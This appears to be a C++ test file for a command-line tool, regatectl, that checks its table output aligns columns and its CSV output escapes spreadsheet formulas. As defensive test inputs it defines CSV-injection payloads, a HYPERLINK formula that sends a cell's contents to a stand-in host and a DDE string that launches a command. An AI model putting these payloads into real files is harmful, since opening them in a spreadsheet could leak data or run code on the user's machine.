// Every regatectl command's output as a user gets it, over real trees and
// real migration logs: each table aligns its columns whatever the length of
// the values, and no CSV cell is one a spreadsheet would run, while JSON
// keeps the exact text.

#include <algorithm>
#include <cstdio>
#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#include "tests/regatectl_test_util.h"

namespace {

using nlohmann::json;

// A text a spreadsheet runs as a formula, as an agent name and as a load
// string; the name is longer than the migration's name buffer.
const std::string kHyperlink = "=HYPERLINK(\"http://x.example/?\"&A1,\"click\")";
const std::string kSum = "@SUM(1+1)*cmd|' /C calc'!A0";

// RFC 4180 rows of a CSV document (byte-order mark, CR LF).
std::vector<std::vector<std::string>> ParseCsv(const std::string& text) {
  std::vector<std::vector<std::string>> rows;
  size_t i = text.rfind("\xEF\xBB\xBF", 0) == 0 ? 3 : 0;
  std::vector<std::string> row;
  std::string field;
  bool quoted = false;
  for (; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      row.push_back(field);
      field.clear();
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      row.push_back(field);
      field.clear();
      rows.push_back(row);
      row.clear();
      ++i;
    } else {
      field += c;
    }
  }
  EXPECT_TRUE(row.empty() && field.empty() && !quoted) << "the CSV does not end with CR LF";
  return rows;
}

// The characters of a UTF-8 text, each as its bytes.
std::vector<std::string> Characters(const std::string& text) {
  std::vector<std::string> out;
  for (unsigned char c : text) {
    if ((c & 0xC0) == 0x80 && !out.empty()) {
      out.back() += static_cast<char>(c);
    } else {
      out.push_back(std::string(1, static_cast<char>(c)));
    }
  }
  return out;
}

std::vector<std::string> Lines(const std::string& text) {
  std::vector<std::string> lines;
  size_t start = 0;
  for (size_t end; (end = text.find('\n', start)) != std::string::npos; start = end + 1) {
    lines.push_back(text.substr(start, end - start));
  }
  return lines;
}

// Checks that `table` shows the CSV's rows (the same columns, the same
// order) with every cell starting at its column's heading, counted in
// characters: each row of the table is its cells, each padded to where the
// next column's rule starts.
void ExpectAligned(const std::string& table, const std::string& csv) {
  const std::vector<std::vector<std::string>> rows = ParseCsv(csv);
  ASSERT_FALSE(rows.empty());
  size_t next = 1;  // rows[0] holds the column keys
  const std::vector<std::string> lines = Lines(table);
  for (size_t l = 1; l < lines.size(); ++l) {
    const std::string& rule = lines[l];
    if (rule.empty() || rule.find_first_not_of("- ") != std::string::npos || rule[0] != '-') continue;
    // The columns start where each run of dashes starts.
    std::vector<size_t> starts;
    for (size_t c = 0; c < rule.size(); ++c) {
      if (rule[c] == '-' && (c == 0 || rule[c - 1] == ' ')) starts.push_back(c);
    }
    ASSERT_EQ(rows[0].size(), starts.size()) << rule;
    const std::vector<std::string> titles = Characters(lines[l - 1]);
    for (size_t c = 1; c < starts.size(); ++c) {
      ASSERT_LE(starts[c], titles.size());
      EXPECT_EQ(" ", titles[starts[c] - 1]) << lines[l - 1];
      EXPECT_NE(" ", titles[starts[c]]) << lines[l - 1];
    }
    // The rows beneath, while a line starts with the next row's first cell.
    for (size_t r = l + 1; r < lines.size() && next < rows.size(); ++r, ++next) {
      const std::vector<std::string>& cells = rows[next];
      const std::vector<std::string> line = Characters(lines[r]);
      const std::vector<std::string> first = Characters(cells[0]);
      if (line.size() < first.size() || std::vector<std::string>(line.begin(), line.begin() + first.size()) != first) {
        break;
      }
      std::string expected;
      for (size_t c = 0; c < cells.size(); ++c) {
        if (c > 0) {
          // At least two blanks between columns: the cell before fits its column.
          const size_t used = Characters(expected).size();
          ASSERT_LE(used + 2, starts[c]) << "column " << c << " of " << lines[r];
          expected.append(starts[c] - used, ' ');
        }
        expected += cells[c];
      }
      while (!expected.empty() && expected.back() == ' ') expected.pop_back();
      EXPECT_EQ(expected, lines[r]);
    }
  }
  EXPECT_EQ(rows.size(), next) << "not every CSV row is a row of the table:\n" << table;
}

// A CSV cell a spreadsheet would run: it begins with '=', '+', '-', '@', a
// tab or CR (a negative number is a number, not a formula).
bool RunsAsFormula(const std::string& cell) {
  if (cell.empty() || std::string("=+-@\t\r").find(cell[0]) == std::string::npos) return false;
  if (cell[0] != '-') return true;
  return cell.size() == 1 || cell.find_first_not_of("0123456789", 1) != std::string::npos;
}

struct Outputs {
  std::string table, csv, json;
};

class OutputTest : public RegatectlTest {
 protected:
  void CreateTreeFrom(json fixture) {
    fixture["tree"] = "KVTree";
    fixture["journal"] = true;
    ASSERT_EQ("", KvEmuCreateTree(TreeFile(), fixture.dump()));
  }

  // The command `args` in each format; `status` the exit status expected
  // (-1: any).
  Outputs Formats(const std::vector<std::string>& args, int status = -1) {
    Outputs o;
    for (auto [format, text] : {std::make_pair("table", &o.table), std::make_pair("csv", &o.csv),
                                std::make_pair("json", &o.json)}) {
      std::vector<std::string> all = args;
      all.insert(all.end(), {"--format", format});
      const RunResult run = Ctl(all);
      if (status >= 0) {
        EXPECT_EQ(status, run.status) << format << ": " << run.err;
      }
      EXPECT_TRUE(run.err.empty() || run.status != 2) << run.err;
      *text = run.out;
    }
    return o;
  }

  // Plans KVTree (also into plan.json), migrates it, changes it with
  // `change` (the fixture's agents as exported), and runs every command in
  // every format: plan, report, verify and a dry restore.
  template <typename Change>
  std::vector<std::pair<std::string, Outputs>> EveryCommand(Change change) {
    std::vector<std::pair<std::string, Outputs>> all;
    const std::vector<std::string> tree = {"--manager", kCtlManager, "--tree", "KVTree"};
    std::vector<std::string> plan = {"plan", "--family", "zebgate"};
    plan.insert(plan.end(), tree.begin(), tree.end());
    all.emplace_back("plan", Formats(plan));
    std::vector<std::string> planFile = plan;
    planFile.insert(planFile.end(), {"--format", "json", "--output", "plan.json"});
    EXPECT_NE(2, Ctl(planFile).status);
    EXPECT_EQ(0, Migrate("m.log").status);
    json state = Export();
    change(state["managers"][0]["agents"]);
    std::remove(TreeFile().c_str());
    std::remove((TreeFile() + "-wal").c_str());
    std::remove((TreeFile() + "-shm").c_str());
    EXPECT_EQ("", KvEmuCreateTree(TreeFile(), state.dump()));
    all.emplace_back("report", Formats({"report", "m.log"}));
    std::vector<std::string> verify = {"verify", "m.log"};
    verify.insert(verify.end(), tree.begin(), tree.end());
    all.emplace_back("verify", Formats(verify));
    all.emplace_back("restore", Formats({"restore", "plan.json", "--dry-run"}));
    return all;
  }
};

// The demo tree, and a tree whose values pass every declared width: a
// 39-character agent name (one character outside ASCII, so 40 bytes of
// UTF-8), a 127-character load string, and a 39-character name that the
// migration converts.
TEST_F(OutputTest, EveryTableAlignsOnTheDemoTreeAndOnTheLongestValues) {
  const std::string longName = "PA-Caf\u00e9-" + std::string(31, 'L');
  const std::string longLoad = "ZEBGATE ADDR=10.1.2.3 Par1 NOTE=" + std::string(127 - 32, 'n');
  const std::string convertedName = "PA-" + std::string(36, 'C');
  ASSERT_EQ(39u, Characters(longName).size());
  ASSERT_EQ(127u, longLoad.size());
  const json longAgents = json::array({
      {{"name", longName}, {"loadString", longLoad}},
      {{"name", convertedName}, {"loadString", "ZEBGATE ADDR=prt-with-a-long-host-name.acme.example Par1"}},
      {{"name", "PA-1"}, {"loadString", "ZEBGATE ADDR=10.1.2.4 Par1"}},
      {{"name", "PA-2"}, {"loadString", longLoad.substr(0, 120)}},
  });
  const struct {
    const char* name;
    json fixture;
  } kTrees[] = {
      {"demo", json::parse(ReadFileBytes(REGATE_DEMO_FIXTURE))},
      {"long", {{"managers", {{{"name", kCtlManager}, {"agents", longAgents}}}}}},
  };
  for (const auto& tree : kTrees) {
    SCOPED_TRACE(tree.name);
    CreateTreeFrom(tree.fixture);
    // Something to restore and something that differs: one agent changed
    // since the migration.
    for (const auto& [command, o] : EveryCommand([](json& agents) { agents[1]["loadString"] = "changed"; })) {
      SCOPED_TRACE(command);
      ExpectAligned(o.table, o.csv);
      if (std::string(tree.name) == "long" && command != "restore") {
        EXPECT_NE(std::string::npos, o.table.find(command == "verify" ? convertedName : longName)) << o.table;
      }
    }
    RemoveTree(dir_);
    dir_ = MakeTempDir(std::string("regatectl_output_") + tree.name);
  }
}

TEST_F(OutputTest, NoCsvCellRunsAsAFormulaAndJsonKeepsTheText) {
  CreateTreeFrom({{"managers",
                   {{{"name", kCtlManager},
                     {"agents", json::array({
                                    {{"name", kHyperlink}, {"loadString", "ZEBGATE ADDR=10.1.2.3 Par1"}},
                                    {{"name", "PA-Sum"}, {"loadString", kSum}},
                                    {{"name", "=1+2"}, {"loadString", "ZEBGATE ADDR=10.1.2.4 Par1"}},
                                    {{"name", "-PA"}, {"loadString", "+ZEBGATE ADDR=10.1.2.5 Par1"}},
                                })}}}}});
  // After the migration "=1+2" is given the formula as its load string:
  // verify shows it as the current load string, restore as the state now.
  const auto all = EveryCommand([](json& agents) {
    for (json& a : agents) {
      if (a["name"] == "=1+2") a["loadString"] = kSum;
    }
  });
  // Where each command shows which hostile text.
  const struct {
    const char* command;
    std::vector<std::string> texts;
  } kShown[] = {
      {"plan", {kHyperlink, kSum, "=1+2", "-PA", "+ZEBGATE ADDR=10.1.2.5 Par1"}},
      {"report", {kSum, "=1+2", "-PA", "+ZEBGATE ADDR=10.1.2.5 Par1"}},
      {"verify", {"=1+2", kSum}},
      {"restore", {"=1+2", kSum}},
  };
  ASSERT_EQ(4u, all.size());
  for (size_t i = 0; i < all.size(); ++i) {
    const auto& [command, o] = all[i];
    SCOPED_TRACE(command);
    ASSERT_EQ(command, kShown[i].command);
    const std::vector<std::vector<std::string>> rows = ParseCsv(o.csv);
    ASSERT_GT(rows.size(), 1u) << o.csv;
    std::vector<std::string> cells;
    for (const auto& row : rows) {
      for (const std::string& cell : row) {
        EXPECT_FALSE(RunsAsFormula(cell)) << cell;
        cells.push_back(cell);
      }
    }
    for (const std::string& text : kShown[i].texts) {
      // The CSV cell is the text behind a quote; JSON and the table keep it.
      EXPECT_NE(cells.end(), std::find(cells.begin(), cells.end(), "'" + text)) << text << "\n" << o.csv;
      EXPECT_NE(std::string::npos, o.json.find(json(text).dump())) << text;
      EXPECT_NE(std::string::npos, o.table.find(text)) << text;
      EXPECT_EQ(std::string::npos, o.table.find("'" + text)) << text;
    }
  }
}

}  // namespace
